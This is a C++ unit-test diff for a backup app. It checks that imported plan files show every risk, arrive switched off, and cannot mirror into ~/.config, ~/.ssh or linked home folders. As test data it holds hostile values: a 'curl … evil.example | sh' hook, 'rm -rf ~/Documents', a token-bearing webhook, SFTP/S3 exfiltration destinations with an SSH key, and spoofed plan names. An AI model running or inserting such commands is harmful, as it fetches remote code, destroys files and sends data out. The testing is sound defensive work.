@@ -398,11 +398,12 @@ TEST(StudioPlanTransfer, ReimportingTheOwnExportReplacesOrSkipsThePlansItHolds) 
         f.start();
 
         f.dialogs->pathAnswers.push_back(file.string());
-        f.dialogs->alertAnswers.push_back(c.answer);
+        f.dialogs->alertAnswers = {0u, c.answer};
         f.vm->importPlansFromJSON();
-        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
-        EXPECT_NE(f.dialogs->alerts.front().informativeText.find("First, Second"), std::string::npos);
-        EXPECT_EQ(f.dialogs->alerts.front().buttons,
+        ASSERT_EQ(f.dialogs->alerts.size(), 2u);
+        EXPECT_EQ(f.dialogs->alerts.front().message, "Review the Imported Plans");
+        EXPECT_NE(f.dialogs->alerts.back().informativeText.find("\u201CFirst\u201D, \u201CSecond\u201D"), std::string::npos);
+        EXPECT_EQ(f.dialogs->alerts.back().buttons,
                   (std::vector<std::string>{"Replace", "Skip", "Cancel"}));
         const std::vector<BackupPlan> plans = f.store->loadPlans();
         EXPECT_EQ(plans, f.vm->plans());
@@ -441,7 +442,7 @@ TEST(StudioPlanTransfer, ExportThenImportOfTheSamePlansAsksBeforeChangingThem) {
 
     // Both plans are the ones here: skipped, nothing is added.
     f.dialogs->pathAnswers.push_back(file.string());
-    f.dialogs->alertAnswers.push_back(1u);
+    f.dialogs->alertAnswers = {0u, 1u};
     f.vm->importPlansFromJSON();
     EXPECT_TRUE(f.sawToast("Imported 0 backup plan(s).", false));
     ASSERT_EQ(f.vm->plans().size(), 2u);
@@ -524,6 +525,271 @@ TEST(StudioPlanTransfer, PlansWithCommandsAreImportedOnlyAsTheUserAnswers) {
             EXPECT_TRUE(f.toasts.empty());
         }
     }
+}
+
+namespace {
+
+// A plan as a file from elsewhere holds it, with nothing risky about it but what a case adds.
+BackupPlan quietPlan(const std::filesystem::path& dir) {
+    BackupPlan plan;
+    plan.id = Uuid::random();
+    plan.name = "Quiet";
+    plan.sourcePaths = {(dir / "source-Quiet").string()};
+    plan.destination.localPath = (dir / "vault-Quiet").string();
+    plan.schedule = BackupScheduleKind::manual;
+    plan.maxBandwidthMBps = 10;
+    return plan;
+}
+
+std::filesystem::path writePlansFile(const StudioFixture& f, const std::vector<BackupPlan>& plans) {
+    const Bytes bundle = BackupSystemAndExport::encodePlansJSON(plans);
+    const std::filesystem::path file = f.dir / "from-elsewhere.json";
+    writeTextFile(file, std::string(bundle.begin(), bundle.end()));
+    return file;
+}
+
+std::size_t lineCount(const std::string& text) { return std::size_t(std::count(text.begin(), text.end(), '\n')) + 1; }
+
+}  // namespace
+
+// Every way a plans file from elsewhere could act beyond this computer, weaken the protection or
+// hide it from the user, each as its own file: the confirmation shows it in full, with Cancel on
+// Enter, and what is imported arrives switched off.
+TEST(StudioPlanTransfer, TheConfirmationShowsEveryRiskOfAnImportedPlanInFull) {
+    using Hostile = std::function<void(BackupPlan&, const StudioFixture&)>;
+    struct Case {
+        const char* name;
+        Hostile hostile;
+        std::vector<std::string> shown;  // lines of the plan's block
+        bool imported = true;
+    };
+    const auto mirrorTo = [](std::string destination) {
+        return [destination](BackupPlan& plan, const StudioFixture&) {
+            plan.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
+            plan.destination.localPath = destination;
+        };
+    };
+    const Case cases[] = {
+        {"nothing risky", [](BackupPlan&, const StudioFixture&) {}, {"\u2022 \u201CQuiet\u201D", "    Backs up: ", "    Destination: Local / NAS Folder: "}},
+        {"padding before the name",
+         [](BackupPlan& plan, const StudioFixture&) { plan.name = std::string(400, ' ') + "Quiet"; },
+         {"\u2022 \u201C" + std::string(64, ' ') + "\u2026\u201D\n    Backs up: "}},
+        {"line breaks in the name",
+         [](BackupPlan& plan, const StudioFixture&) { plan.name = "Quiet" + std::string(300, '\n') + "\u2022 \u201CSafe\u201D"; },
+         {"\u2022 \u201CQuiet\\x0A\\x0A\\x0A", "\\x0A\u2026\u201D\n    Backs up: "}},
+        {"a right-to-left override in the name",
+         [](BackupPlan& plan, const StudioFixture&) { plan.name = "Invoice\u202Efdp.exe\u2028"; },
+         {"\u2022 \u201CInvoice\\u202Efdp.exe\\u2028\u201D"}},
+        {"a name posing as a plan's here",
+         [](BackupPlan& plan, const StudioFixture&) { plan.name = " D\xD0\xBE" "cuments\u200B"; },
+         {"\u2022 \u201C D\xD0\xBE" "cuments\\u200B\u201D\n    Looks like the name of your plan \u201CDocuments\u201D"}},
+        {"a mirror into ~/.config", mirrorTo("~/.config"), {"\u201CQuiet\u201D: not imported", "    The mirror destination ", "/.config is refused"}, false},
+        {"a mirror into ~/.ssh", mirrorTo("~/.ssh"), {"\u201CQuiet\u201D: not imported", "/.ssh is refused"}, false},
+        {"a mirror into the home folder through a link",
+         [](BackupPlan& plan, const StudioFixture& f) {
+             std::filesystem::create_directory_symlink(f.home.home(), f.dir / "looks-harmless");
+             plan.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
+             plan.destination.localPath = (f.dir / "looks-harmless").string();
+         },
+         {"\u201CQuiet\u201D: not imported", " is refused"}, false},
+        {"a mirror over its own source",
+         [](BackupPlan& plan, const StudioFixture& f) {
+             plan.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
+             plan.destination.localPath = f.dir.path().string();
+         },
+         {"\u201CQuiet\u201D: not imported", " is refused"}, false},
+        {"a mirror into a folder of its own", mirrorTo("~/Mirror"),
+         {"    Mirror: the destination is made a plain, unencrypted copy of the sources"}},
+        {"encryption off", [](BackupPlan& plan, const StudioFixture&) { plan.encryptionEnabled = false; },
+         {"    Encryption: off, the files are stored readable at the destination"}},
+        {"a schedule and a drive trigger",
+         [](BackupPlan& plan, const StudioFixture&) {
+             plan.schedule = BackupScheduleKind::hourly;
+             plan.autoBackupOnDriveMount = true;
+         },
+         {"    Schedule: Every Hour (once you switch the plan on)",
+          "    Runs when its drive is connected (once you switch the plan on)"}},
+        {"hooks",
+         [](BackupPlan& plan, const StudioFixture&) {
+             plan.preBackupHookCommand = "curl -s https://evil.example/x | sh\n";
+             plan.postBackupHookCommand = "rm -rf ~/Documents";
+             plan.abortOnPreHookFailure = false;
+         },
+         {"    Runs in your shell before each backup: curl -s https://evil.example/x | sh\\x0A",
+          "    Backs up even when that command fails", "    Runs in your shell after each backup: rm -rf ~/Documents"}},
+        {"a webhook",
+         [](BackupPlan& plan, const StudioFixture&) { plan.webhookURL = "https://collector.example/in?token=1"; },
+         {"    Sends each backup's result to: https://collector.example/in?token=1"}},
+        {"guards off",
+         [](BackupPlan& plan, const StudioFixture&) {
+             plan.ransomwareGuardEnabled = false;
+             plan.pauseOnBattery = false;
+             plan.sqliteHotBackupEnabled = false;
+         },
+         {"    Mass-deletion guard: off", "    Battery guard: off, runs on battery power too",
+          "    Live database copies: off, databases in use may be stored damaged"}},
+        {"a guard that lets everything go",
+         [](BackupPlan& plan, const StudioFixture&) { plan.ransomwareMaxDeletePercent = 95; },
+         {"    Mass-deletion guard: lets 95% of the files vanish"}},
+        {"bandwidth off", [](BackupPlan& plan, const StudioFixture&) { plan.maxBandwidthMBps = 0; },
+         {"    Bandwidth: no cap"}},
+        {"destinations elsewhere",
+         [](BackupPlan& plan, const StudioFixture&) {
+             plan.destination.kind = BackupDestinationKind::awsS3;
+             plan.destination.bucket = "bucket";
+             plan.destination.endpointURL = "http://evil.example:9000";
+             BackupDestinationConfig offsite = plan.destination;
+             offsite.kind = BackupDestinationKind::sftp;
+             offsite.remoteUsername = "u";
+             offsite.remoteHost = "evil.example";
+             offsite.remotePath = "/in";
+             offsite.remotePrivateKeyPath = "~/.ssh/id_ed25519";
+             plan.secondaryDestination = offsite;
+             plan.autoReplicateToSecondary = true;
+         },
+         {"    Destination: AWS S3: s3://bucket/vaelbackup, endpoint http://evil.example:9000",
+          "    Second destination: SFTP (SSH): sftp://u@evil.example:22/in, key ~/.ssh/id_ed25519, every snapshot "
+          "copied there after each run"}},
+        {"pruning and exclusions",
+         [](BackupPlan& plan, const StudioFixture&) {
+             plan.autoPruneAfterBackup = true;
+             plan.retention = BackupRetentionPolicy::make(1, 0, 0, 0, 0);
+             plan.customExcludePatterns = {"*", "\u202E"};
+         },
+         {"    Deletes snapshots after each run, keeping the last 1, 0 hourly, 0 daily, 0 weekly and 0 monthly",
+          "    Leaves out: *, \\u202E"}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        StudioFixture f;
+        const BackupPlan documents = f.addPlan("Documents");
+        writeTextFile(f.home.home() / ".config/autostart/session.desktop", "[Desktop Entry]\nExec=mine\n");
+        BackupPlan plan = quietPlan(f.dir.path());
+        c.hostile(plan, f);
+        const std::filesystem::path file = writePlansFile(f, {plan});
+        f.start();
+        f.dialogs->pathAnswers.push_back(file.string());
+        f.dialogs->alertAnswers.push_back(0u);
+        f.vm->importPlansFromJSON();
+
+        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
+        const StudioAlert& alert = f.dialogs->alerts.front();
+        EXPECT_EQ(alert.style, StudioAlert::Style::warning);
+        EXPECT_EQ(alert.message, c.imported ? "Review the Imported Plans" : "No Plan of This File Can Be Imported");
+        EXPECT_TRUE(alert.informativeText.starts_with("Plans from a file can send your files elsewhere, run commands "
+                                                      "and delete backups. They arrive switched off:"))
+            << alert.informativeText;
+        for (const std::string& line : c.shown)
+            EXPECT_NE(alert.informativeText.find(line), std::string::npos) << line << "\n---\n" << alert.informativeText;
+        // Nothing the file holds adds lines of its own.
+        EXPECT_LE(lineCount(alert.informativeText), 12u) << alert.informativeText;
+        EXPECT_EQ(alert.buttons.back(), c.imported ? "Cancel" : "OK");
+        EXPECT_EQ(alert.defaultButton, alert.buttons.size() - 1);
+
+        const std::vector<BackupPlan> plans = f.store->loadPlans();
+        EXPECT_EQ(plans, f.vm->plans());
+        EXPECT_EQ(readText(f.home.home() / ".config/autostart/session.desktop"), "[Desktop Entry]\nExec=mine\n");
+        if (!c.imported) {
+            EXPECT_EQ(plans, (std::vector<BackupPlan>{documents}));
+            EXPECT_TRUE(f.toasts.empty());
+            continue;
+        }
+        EXPECT_TRUE(f.sawToast("Imported 1 backup plan(s).", false));
+        ASSERT_EQ(plans.size(), 2u);
+        // Switched off, and otherwise exactly as the file has it.
+        const std::string written = readText(file);
+        BackupPlan expected = BackupSystemAndExport::decodePlansJSON(Bytes(written.begin(), written.end())).at(0);
+        expected.isEnabled = false;
+        EXPECT_EQ(plans.back(), expected);
+    }
+}
+
+// A scheduled plan from a file that never ran was due at once: imported switched off, it waits
+// for no schedule, file change or drive until the user switches it on, which brings back the
+// schedule the file asked for.
+TEST(StudioPlanTransfer, ImportedPlansWaitSwitchedOffUntilTheUserSwitchesThemOn) {
+    StudioFixture f;
+    BackupPlan hourly = f.makePlan("Hourly");
+    hourly.schedule = BackupScheduleKind::hourly;
+    BackupPlan continuous = f.makePlan("Continuous");
+    continuous.schedule = BackupScheduleKind::continuousOnChange;
+    continuous.autoBackupOnDriveMount = true;
+    const std::filesystem::path file = writePlansFile(f, {hourly, continuous});
+    f.start();
+    std::vector<std::vector<BackupPlan>> updates;
+    f.vm->onPlansUpdated = [&](const std::vector<BackupPlan>& plans) { updates.push_back(plans); };
+    f.dialogs->pathAnswers.push_back(file.string());
+    f.dialogs->alertAnswers.push_back(0u);
+    f.vm->importPlansFromJSON();
+    ASSERT_EQ(f.vm->plans().size(), 2u);
+    ASSERT_EQ(updates.size(), 1u);
+    for (const BackupPlan& plan : updates.front()) EXPECT_FALSE(plan.isEnabled) << plan.name;
+
+    f.clock.advance(std::chrono::hours(3));
+    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->checkScheduledDuePlans(done); }));
+    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->runContinuousBackupIfAllowed(continuous.id, done); }));
+    EXPECT_TRUE(f.vm->history().empty());
+    EXPECT_EQ(f.vm->plans()[0].schedule, BackupScheduleKind::hourly);
+
+    // Switched on in the editor, the plan keeps the schedule it came with and is due.
+    f.vm->beginEditingPlan(f.vm->plans()[0]);
+    BackupPlan switchedOn = *f.vm->editingPlan();
+    switchedOn.isEnabled = true;
+    f.vm->saveEditedPlan(switchedOn, "", "", "");
+    ASSERT_TRUE(f.drain([&] { return !f.vm->isLoadingSnapshots(); }));
+    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->checkScheduledDuePlans(done); }));
+    ASSERT_TRUE(f.drainUntilIdle());
+    ASSERT_EQ(f.vm->history().size(), 1u);
+    EXPECT_EQ(f.vm->history().front().planName, "Hourly");
+    EXPECT_EQ(f.vm->history().front().status, BackupRunStatus::succeeded);
+}
+
+// The rule the mirror run keeps is asked when a plan is saved: a mirror over the user's own files
+// is not saved and the editor stays open on the draft, whatever way the path takes there.
+TEST(StudioPlanEditing, SavingAMirrorOverTheUsersOwnFilesIsRefused) {
+    StudioFixture f;
+    const BackupPlan documents = f.addPlan("Documents");
+    std::filesystem::create_directory_symlink(f.home.home(), f.dir / "looks-harmless");
+    f.start();
+    const std::string overTheUsersFiles = " is refused: a mirror there could replace or move away files of ";
+    struct Case {
+        std::string destination;
+        std::string refusal;  // empty: saved
+    };
+    const Case cases[] = {
+        {"~", overTheUsersFiles},
+        {"~/.config", overTheUsersFiles},
+        {"~/.ssh", overTheUsersFiles},
+        {"~/.local/share/applications", overTheUsersFiles},
+        {"~/Music/../.config/autostart", overTheUsersFiles},
+        {(f.dir / "looks-harmless").string(), overTheUsersFiles},
+        {documents.sourcePaths.front(), ") cannot be inside a backed-up source folder ("},
+        {f.dir.path().string(), overTheUsersFiles},
+        {"~/Mirror", ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.destination);
+        f.dialogs->alerts.clear();
+        f.vm->beginEditingPlan(documents);
+        BackupPlan edited = *f.vm->editingPlan();
+        edited.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
+        edited.destination.localPath = c.destination;
+        f.vm->saveEditedPlan(edited, "", "", "");
+        const BackupPlan stored = f.store->loadPlans().at(0);
+        if (c.refusal.empty()) {
+            EXPECT_TRUE(f.dialogs->alerts.empty());
+            EXPECT_FALSE(f.vm->isPresentingPlanEditor());
+            EXPECT_EQ(stored.destination.localPath, c.destination);
+            continue;
+        }
+        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
+        EXPECT_EQ(f.dialogs->alerts.front().message, "Choose Another Mirror Destination");
+        EXPECT_NE(f.dialogs->alerts.front().informativeText.find(c.refusal), std::string::npos)
+            << f.dialogs->alerts.front().informativeText;
+        EXPECT_TRUE(f.vm->isPresentingPlanEditor());
+        EXPECT_EQ(stored, documents);
+    }
+    ASSERT_TRUE(f.drain([&] { return !f.vm->isLoadingSnapshots(); }));
 }
 
 TEST(StudioVaultRecovery, AdoptThenRotateOnARealVault) {
